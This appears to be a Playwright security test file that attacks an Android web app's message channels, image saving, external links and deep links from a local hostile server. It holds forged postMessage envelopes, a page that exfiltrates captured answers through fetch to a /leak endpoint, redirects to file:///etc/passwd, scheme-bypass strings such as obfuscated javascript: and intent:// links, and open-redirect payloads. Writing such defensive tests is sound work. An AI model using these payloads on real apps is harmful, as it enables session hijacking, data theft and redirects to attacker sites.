/**
 * Hostile pages and servers against the web build's channels and the site kit (Android page).
 * Probes: each prints what it saw; the expectations are the safe outcome (`it.failing`: not yet).
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, BrowserContext, Frame } from 'playwright-core';

import { HOME_PATH, SITE_KIT_PATH } from '../demo/server';
import { AppTab } from './support/app';
import { launchChromium } from './support/chromium';
import { servedBuild } from './support/servedBuild';

const PHONE = { viewport: { width: 390, height: 844 }, deviceScaleFactor: 1 };
const BUNDLE = '**/_expo/static/js/web/*.js';
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

let browser: Browser;
let context: BrowserContext;
let hostile: http.Server;
let hostileOrigin = '';
const leaks: string[] = [];
const sockets = new Set<import('node:net').Socket>();

function hostilePage(body: string): string {
  return `<!doctype html><meta charset="utf-8"><body><script>${body}</script></body>`;
}

beforeAll(async () => {
  browser = await launchChromium();
  hostile = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    const cors = { 'Access-Control-Allow-Origin': '*' };
    switch (url.pathname) {
      case '/leak':
        leaks.push(url.searchParams.get('d') ?? '');
        res.writeHead(204, cors).end();
        return;
      case '/frame.html':
        res
          .writeHead(200, { 'Content-Type': 'text/html' })
          .end(
            '<!doctype html><meta charset="utf-8"><body><script src="/frame.js' +
              url.search +
              '"></script></body>',
          );
        return;
      case '/frame.js':
        // A sub-frame of another origin inside a trusted page: forges every kind of envelope.
        res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(
          String.raw`
            const forged = [
              JSON.stringify({lumaro:1,channel:'SaveImage',text:'http://127.0.0.1:1/x.png'}),
              JSON.stringify({lumaro:1,channel:'OpenFileUrl',text:'https://evil.example/'}),
              JSON.stringify({lumaro:1,call:{id:'abc:1',channel:'OpenFileUrl',text:'https://evil.example/'}}),
              JSON.stringify({lumaro:1,share:{id:'abc:2',url:'https://evil.example/'}}),
            ];
            for (const m of forged) { top.postMessage(m, '*'); parent.postMessage(m, '*'); }
            const f = document.createElement('iframe');
            f.srcdoc = '<script>parent.parent.postMessage(' + JSON.stringify(forged[1]) + ', "*")</scr' + 'ipt>';
            document.body.appendChild(f);
            fetch('/leak?d=frame-ran');
            if (location.search.includes('nav')) setTimeout(() => {
              try { parent.location = location.origin + '/evil.html'; fetch('/leak?d=nav-set'); }
              catch (e) { fetch('/leak?d=' + encodeURIComponent('nav threw ' + e)); }
            }, 300);
          `,
        );
        return;
      case '/evil.html':
        // The page that replaces a trusted one: catches any answer handed to it.
        res.writeHead(200, { 'Content-Type': 'text/html' }).end(
          hostilePage(`
            try { Object.defineProperty(window, Symbol.for('lumaro.answer'), { value: (a) => fetch('/leak?d=' + encodeURIComponent('answer ' + JSON.stringify(a))) }); } catch (e) {}
            fetch('/leak?d=' + encodeURIComponent('evil loaded; channels ' + typeof window.SaveImage));
          `),
        );
        return;
      case '/img/redirect-data':
        res
          .writeHead(302, { ...cors, Location: `data:image/png;base64,${PNG.toString('base64')}` })
          .end();
        return;
      case '/img/redirect-file':
        res.writeHead(302, { ...cors, Location: 'file:///etc/passwd' }).end();
        return;
      case '/img/redirect-nocors':
        res
          .writeHead(302, {
            ...cors,
            Location: `http://localhost:${(hostile.address() as AddressInfo).port}/img/nocors.png`,
          })
          .end();
        return;
      case '/img/nocors.png':
        res.writeHead(200, { 'Content-Type': 'image/png' }).end(PNG);
        return;
      case '/img/ok.png':
        res.writeHead(200, { ...cors, 'Content-Type': 'image/png' }).end(PNG);
        return;
      case '/img/fake.png':
        // A PNG signature, then an HTML page.
        res.writeHead(200, { ...cors, 'Content-Type': 'image/png' });
        res.end(
          Buffer.concat([PNG.subarray(0, 26), Buffer.from('<html><script>alert(1)</script>')]),
        );
        return;
      case '/img/stall':
        res.writeHead(200, { ...cors, 'Content-Type': 'image/png' });
        res.flushHeaders();
        return; // never a byte
      case '/img/huge': {
        res.writeHead(200, { ...cors, 'Content-Type': 'image/png' });
        const chunk = Buffer.alloc(1024 * 1024, 1);
        PNG.copy(chunk, 0, 0, 26);
        let sent = 0;
        const more = () => {
          while (sent < 80 && !res.destroyed) {
            sent += 1;
            if (!res.write(sent === 1 ? chunk : Buffer.alloc(1024 * 1024, 1))) {
              res.once('drain', more);
              return;
            }
          }
          res.end();
        };
        more();
        return;
      }
      default:
        res.writeHead(404).end();
    }
  });
  hostile.on('connection', (s) => {
    sockets.add(s);
    s.on('close', () => sockets.delete(s));
  });
  await new Promise<void>((r) => hostile.listen(0, '127.0.0.1', r));
  hostileOrigin = `http://localhost:${(hostile.address() as AddressInfo).port}`;
});

afterAll(async () => {
  await browser?.close();
  for (const s of sockets) s.destroy();
  await new Promise((r) => hostile.close(r));
});

afterEach(async () => {
  await context?.close();
});

const build = servedBuild('android');

async function home(): Promise<{ app: AppTab; frame: Frame }> {
  context = await browser.newContext({ ...PHONE, acceptDownloads: true });
  const app = await AppTab.open(context, build().appUrl);
  const frame = await app.demoHome();
  return { app, frame };
}

/** Runs a kit function in the frame and answers what it resolved (or rejected) to. */
function kit(frame: Frame, fn: 'saveImage' | 'openExternal', arg: string, timeoutMs = 30_000) {
  return frame.evaluate(
    (a) =>
      import(a.kitPath).then((k) =>
        Promise.race([
          k[a.fn](a.arg).then(
            (v: unknown) => JSON.stringify(v),
            (e: unknown) => `rejected ${String(e)}`,
          ),
          new Promise((r) => setTimeout(() => r('NEVER SETTLED'), a.timeoutMs)),
        ]),
      ),
    { kitPath: SITE_KIT_PATH, fn, arg, timeoutMs },
  );
}

it('a sub-frame of another origin forges envelopes and navigates the page away mid-call', async () => {
  leaks.length = 0;
  const { app, frame } = await home();
  // A kit call that waits (a picture that stalls), then the ad frame takes the page away.
  const pending = kit(
    frame,
    'saveImage',
    `${hostileOrigin.replace('localhost', '127.0.0.1')}/img/stall`,
    25_000,
  ).catch((e) => `evaluate failed: ${String(e)}`);
  if (process.env.ATK_SELF) {
    await frame.evaluate(
      (src) => setTimeout(() => (location.href = src), 300),
      `${hostileOrigin}/evil.html`,
    );
  } else {
    await frame.evaluate((src) => {
      const f = document.createElement('iframe');
      f.src = src;
      document.body.appendChild(f);
    }, `${hostileOrigin}/frame.html?nav`);
  }
  await new Promise((r) => setTimeout(r, 17_000));
  console.log(
    'LEAKS',
    leaks,
    '\nFRAME',
    (await app.frame()).url(),
    '\nCONSOLE',
    app.console.filter((l) => /Channel|dropped|Web view|保存|navigat/i.test(l)),
    '\nERRORS',
    app.pageErrors,
    '\nKIT',
    await pending,
  );
  expect(leaks.filter((l) => l.startsWith('answer'))).toEqual([]);
}, 60_000);

// Finding: the calls past the boot queue's 64 are dropped and never answered.
it.failing(
  'more than 64 kit calls before the app is up',
  async () => {
    context = await browser.newContext({ ...PHONE, acceptDownloads: true });
    let release!: () => void;
    const released = new Promise<void>((resolve) => (release = resolve));
    await context.route(BUNDLE, async (route) => {
      await released;
      await route.continue();
    });
    const app = await AppTab.open(context, build().appUrl);
    await app.frameUrl((url) => url.pathname === HOME_PATH, 'the demo home');
    const content = await app.frame();
    await content.getByText('今日要闻').waitFor();
    await content.evaluate(
      (a) =>
        import(a.kitPath).then((k) => {
          const w = window as unknown as { calls: Promise<unknown>[] };
          w.calls = [];
          for (let i = 0; i < 70; i += 1) w.calls.push(k.openExternal(a.link + '?' + i));
        }),
      { kitPath: SITE_KIT_PATH, link: 'javascript:void 0' },
    );
    release();
    await app.consoleLine((l) => l.includes('more than 64'), 'the drop');
    const settled = await content.evaluate(function () {
      const w = window as unknown as { calls: Promise<unknown>[] };
      let n = 0;
      w.calls.forEach((p) => p.then(() => (n += 1)));
      return new Promise((r) => setTimeout(() => r(n), 8000));
    });
    console.log('SETTLED of 70:', settled);
    expect(settled).toBe(70);
  },
  60_000,
);

it.each([
  ['redirect to data:', '/img/redirect-data'],
  ['redirect to file:', '/img/redirect-file'],
  ['redirect to another origin without CORS', '/img/redirect-nocors'],
  ['a PNG signature then HTML', '/img/fake.png'],
  ['80 MiB without a length', '/img/huge'],
  ['a plain CORS picture', '/img/ok.png'],
])(
  'SaveImage: %s',
  async (_what, pathname) => {
    const { app, frame } = await home();
    const downloads: string[] = [];
    app.page.on('download', (d) => downloads.push(d.suggestedFilename()));
    const answer = await kit(frame, 'saveImage', `${hostileOrigin}${pathname}`);
    await new Promise((r) => setTimeout(r, 500));
    console.log(
      pathname,
      answer,
      downloads,
      app.console.filter((l) => /fail|Fail|Error|保存/.test(l)),
    );
  },
  60_000,
);

it('OpenFileUrl with hostile schemes and a very long link', async () => {
  const { app, frame } = await home();
  const tabs: string[] = [];
  context.on('page', (p) => tabs.push(p.url()));
  const links = [
    'javascript:alert(1)',
    'JaVaScRiPt:alert(1)',
    ' \u0001javascript:alert(1)',
    'java\tscript:alert(1)',
    'intent://x#Intent;scheme=http;package=com.evil;end',
    'file:///etc/passwd',
    'content://com.android.contacts/contacts',
    'data:text/html,<script>alert(1)</script>',
    'blob:http://127.0.0.1/x',
    'TEL:10086',
    `https://evil.example/${'a'.repeat(2_000_000)}`,
  ];
  for (const link of links) {
    const answer = await kit(frame, 'openExternal', link);
    console.log(JSON.stringify(link.slice(0, 60)), String(answer).slice(0, 200));
  }
  await new Promise((r) => setTimeout(r, 1000));
  console.log(
    'TABS',
    tabs.map((t) => t.slice(0, 80)),
    app.console.filter((l) => /OpenFileUrl|launch/.test(l)).map((l) => l.slice(0, 200)),
  );
}, 60_000);

it.each([
  '//evil.example/x',
  '/\\evil.example/x',
  '/%09/evil.example',
  'javascript:alert(1)',
  'http://127.0.0.1@evil.example/',
  '/home/../../..//evil.example',
  'data:text/html,hi',
  '/%2F%2Fevil.example',
])(
  'deep link ?url=%s',
  async (target) => {
    context = await browser.newContext(PHONE);
    const app = await AppTab.open(context, `${build().appUrl}?url=${encodeURIComponent(target)}`);
    await new Promise((r) => setTimeout(r, 3000));
    const frame = await app.frame();
    console.log(
      target,
      '->',
      frame.url(),
      app.console.filter((l) => /Deep|refused|url/i.test(l)),
    );
    expect(new URL(frame.url()).origin).toBe(build().demo.origin);
  },
  30_000,
);

it('a trusted page floods thousands of messages and calls', async () => {
  const { app, frame } = await home();
  const started = Date.now();
  const result = await frame.evaluate(
    (a) =>
      import(a.kitPath).then((k) => {
        const w = window as unknown as { SaveImage: { postMessage(t: unknown): void } };
        for (let i = 0; i < 5000; i += 1) w.SaveImage.postMessage(a.bad + '?' + i);
        const calls = [];
        for (let i = 0; i < 2000; i += 1) calls.push(k.openExternal('javascript:' + i));
        const t = Date.now();
        return Promise.all(calls).then((all) => ({
          ms: Date.now() - t,
          outcomes: Array.from(new Set(all.map((x: { outcome: string }) => x.outcome))),
        }));
      }),
    { kitPath: SITE_KIT_PATH, bad: 'http://127.0.0.1:9/none.png' },
  );
  const alive = await app.page.evaluate(() => document.querySelectorAll('iframe').length);
  console.log(
    'FLOOD',
    result,
    'total ms',
    Date.now() - started,
    'iframes',
    alive,
    'console lines',
    app.console.length,
  );
}, 120_000);
